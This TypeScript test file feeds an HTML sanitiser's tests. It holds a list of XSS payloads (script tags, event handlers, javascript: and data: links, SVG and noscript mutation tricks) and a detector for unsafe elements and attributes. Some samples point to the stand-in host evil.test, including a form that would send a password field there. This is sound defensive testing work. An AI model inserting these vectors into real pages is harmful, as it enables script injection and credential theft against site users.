// Formatted texts that try to run, hide or leave, and what a sanitised box must not hold, for the
// sanitiser's tests under each DOM.

export const HOSTILE: [name: string, markup: string][] = [
  ['script', '<p>价格</p><script>alert(1)</script>'],
  ['onerror', '<img src="x" onerror="alert(1)">'],
  ['event handler on text', '<p onclick="alert(1)" onmouseover="alert(2)">点</p>'],
  ['javascript link', '<a href="javascript:alert(1)">点我</a>'],
  ['encoded javascript link', '<a href="jav&#x09;ascript:alert(1)">点我</a>'],
  [
    'vbscript and data links',
    '<a href="vbscript:msgbox(1)">a</a><a href="data:text/html,<script>alert(1)</script>">b</a>',
  ],
  [
    'mail, phone and relative links',
    '<a href="mailto:a@b.c">a</a><a href="tel:110">b</a><a href="/x">c</a><a href="//evil.test/">d</a>',
  ],
  ['iframe', '<iframe src="http://evil.test/"></iframe><iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  [
    'form',
    '<form action="http://evil.test/"><input name="pwd"><button formaction="javascript:alert(1)">登录</button></form>',
  ],
  [
    'svg with script',
    '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  ],
  ['svg onload', '<svg onload="alert(1)"><circle r="5"/></svg>'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['style overlay', '<div style="position:fixed;inset:0">盖住</div><style>body{display:none}</style>'],
  [
    'meta refresh and base',
    '<meta http-equiv="refresh" content="0;url=http://evil.test"><base href="http://evil.test/">',
  ],
  ['math with link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>'],
  ['mutation via noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  [
    'template content and image maps',
    '<template><img src=x onerror=alert(1)></template><map><area href="javascript:alert(1)"></map>',
  ],
  [
    'picture from script address',
    '<img src="javascript:alert(1)"><img src="data:text/html;base64,PHNjcmlwdD4=">',
  ],
  [
    'addresses on other elements',
    '<video src="javascript:alert(1)"></video><div href="javascript:alert(1)">x</div>',
  ],
  ['picture sets', '<img src="https://site.test/p.jpg" srcset="javascript:alert(1) 2x">'],
  // An inline SVG picture is a document of its own, which may carry script and links.
  [
    'inline SVG pictures',
    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='alert(1)'/>">` +
      '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">' +
      '<img src="data:image/svg+xml;utf8,<svg><script>alert(1)</script></svg>">',
  ],
];

const RUNS =
  /^(script|iframe|frame|object|embed|form|input|button|textarea|select|svg|math|style|base|meta|link|template|noscript|map|area)$/;
const isWeb = (url: string) => /^https?:\/\//i.test(url.trim());
// Raster pictures only: an SVG picture (image/svg+xml) is a document that may carry script.
const isPictureData = (url: string) =>
  /^data:image\/(png|jpe?g|gif|webp);/i.test(url.trim()) && !/^data:image\/svg/i.test(url.trim());

/** Anything in the box that could run, restyle the app or lead off the web: elements, handlers, addresses. */
export function unsafeIn(box: Element): string[] {
  const found: string[] = [];
  for (const el of box.querySelectorAll('*')) {
    if (RUNS.test(el.localName)) found.push(el.localName);
    for (const a of el.attributes) {
      const at = `${el.localName}[${a.name}=${a.value}]`;
      if (/^on/i.test(a.name) || ['style', 'srcdoc', 'formaction', 'srcset', 'xlink:href'].includes(a.name))
        found.push(at);
      else if (/^\s*(javascript|vbscript|data:text)/i.test(a.value)) found.push(at);
      else if (a.name === 'href' && !(el.localName === 'a' && isWeb(a.value))) found.push(at);
      else if (a.name === 'src' && !(el.localName === 'img' && (isWeb(a.value) || isPictureData(a.value))))
        found.push(at);
    }
  }
  return found;
}
